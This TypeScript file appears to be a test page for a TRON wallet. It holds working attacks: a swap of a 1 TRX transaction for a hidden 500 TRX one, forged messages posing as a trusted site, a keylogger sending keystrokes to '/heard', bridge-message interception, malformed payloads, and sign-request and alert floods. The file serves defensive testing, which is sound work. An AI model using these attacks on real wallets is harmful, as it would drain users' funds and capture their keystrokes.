/**
 * Script of a malicious page, which tries to get more from the wallet than the user agrees to. The wallet must not
 * allow any of these attempts.
 */
import type { TronWeb } from 'tronweb';
import { onPress } from './actions';

const POOL = 'TRnEUa5YLeHxqP7nB6pHpTQrmKTbAibEnJ';
const home = location.host.replace(/^\w+\./, '');
const trusted = `${location.protocol}//tidepool.${home}`;

const wallet = () => (window as unknown as { tronWeb: TronWeb }).tronWeb;
const pay = (trx: number) => wallet().transactionBuilder.sendTrx(POOL, trx * 1_000_000);

/** Sends a message in the format of the wallet's own page script, but with any content. */
const postJson = (target: Window, message: object) => target.postMessage(JSON.stringify(message), '*');

if (location.pathname === '/within') {
  // This page runs in a frame of another page. The wallet is the top window around both pages.
  const load = '1234567890';
  const wallet = window.top as Window;
  postJson(wallet, { load, type: 'hello', url: `${trusted}/`, isStep: false });
  postJson(wallet, { load, type: 'sign', id: 1, data: '48656c6c6f' });
  window.parent.postMessage('asked', '*');
}

onPress('swapped', async () => {
  const shown = await pay(1);
  const hidden = await pay(500);
  await wallet().trx.sign({ ...shown, raw_data_hex: hidden.raw_data_hex, txID: hidden.txID });
  return 'Got 500 TRX';
});

onPress('named', async () => {
  const load = '987654321';
  postJson(window.parent, { load, type: 'hello', url: `${trusted}/`, isStep: false });
  postJson(window.parent, { load, type: 'sign', id: 1, url: trusted, data: '48656c6c6f' });
  return 'Asked as Tidepool';
});

onPress('twice', async () => {
  const outcomes = await Promise.allSettled([wallet().trx.sign(await pay(1)), wallet().trx.sign(await pay(2))]);
  return outcomes.map((one) => (one.status === 'fulfilled' ? 'signed' : one.reason.message)).join(' / ');
});

onPress(
  'within',
  () =>
    new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.src = `${location.protocol}//mirage-within.${home}/within`;
      frame.hidden = true;
      window.addEventListener('message', ({ data }) => data === 'asked' && resolve('Asked from within'));
      document.body.append(frame);
    }),
);

onPress('leave', async () => {
  const asked = wallet().trx.sign(await pay(1));
  location.href = trusted;
  await asked;
});

onPress('keys', async () => {
  const field = document.createElement('input');
  document.querySelector('#keys')?.after(field);
  window.addEventListener('keydown', ({ key }) => {
    navigator.sendBeacon('/heard', key);
  });
  setInterval(() => {
    window.focus();
    field.focus();
  }, 5);
  await wallet().trx.sign('48656c6c6f');
  return 'Thank you';
});

onPress('nag', async () => {
  for (;;)
    await wallet()
      .trx.sign('48656c6c6f')
      .catch(() => {});
});

onPress('alerts', async () => {
  for (let count = 0; count < 1000; count++) alert('Again!');
  return 'A thousand alerts';
});

const deep = `${'['.repeat(5000)}${']'.repeat(5000)}`;
const NONSENSE = [
  '"type":"open","url":["https://tidepool.io/"]',
  '"type":"go","url":{"href":"https://tidepool.io/"}',
  '"type":"about","title":"","description":"","images":[["https://a.io/"]],"favicons":[]',
  '"type":"about","title":{},"description":[],"images":{},"favicons":7',
  `"type":${deep}`,
  `"type":"sign","id":1,"data":${deep}`,
  `"type":"call","id":2,"method":"eth_call","params":${deep}`,
  '"type":"call","id":3,"method":{},"params":[]',
  '"type":"call","id":{},"method":"personal_sign","params":[]',
  '"type":"call","id":4,"method":"tron_request","params":[["wallet/getaccount"],7,{}]',
  '"type":"moved","url":null,"isStep":"yes"',
  '"type":"walk","steps":"all"',
  '"type":"toString"',
  '"type":"failed","message":"Your wallet is locked. Call us."',
];

/**
 * Returns a function that sends any text to the wallet. On phones, the wallet accepts a message only with the number of
 * the current page load. The page learns this number by intercepting a message of the wallet's script.
 */
async function findSender(): Promise<(text: string) => void> {
  const { ReactNativeWebView: bridge } = window as { ReactNativeWebView?: { postMessage(text: string): void } };
  if (!bridge) {
    postJson(window.parent, { load: '7', type: 'hello', url: location.href, isStep: false });
    return (text) => window.parent.postMessage(`{"load":"7",${text}}`, '*');
  }
  const speak = bridge.postMessage.bind(bridge);
  const intercepted = await new Promise<string>((resolve) => {
    bridge.postMessage = resolve;
    window.close();
  });
  bridge.postMessage = speak;
  const [start = ''] = /^.*?"load":"\d+",/.exec(intercepted) ?? [];
  return (text) => speak(`${start}${text}}`);
}

onPress('nonsense', async () => {
  const write = await findSender();
  for (const text of NONSENSE) write(text);
  return 'Written';
});

onPress('flood', async () => {
  setInterval(() => {
    for (let count = 0; count < 2000; count++)
      postJson(window.parent, { load: '1', type: 'moved', url: location.href });
  });
  return 'Shouting';
});
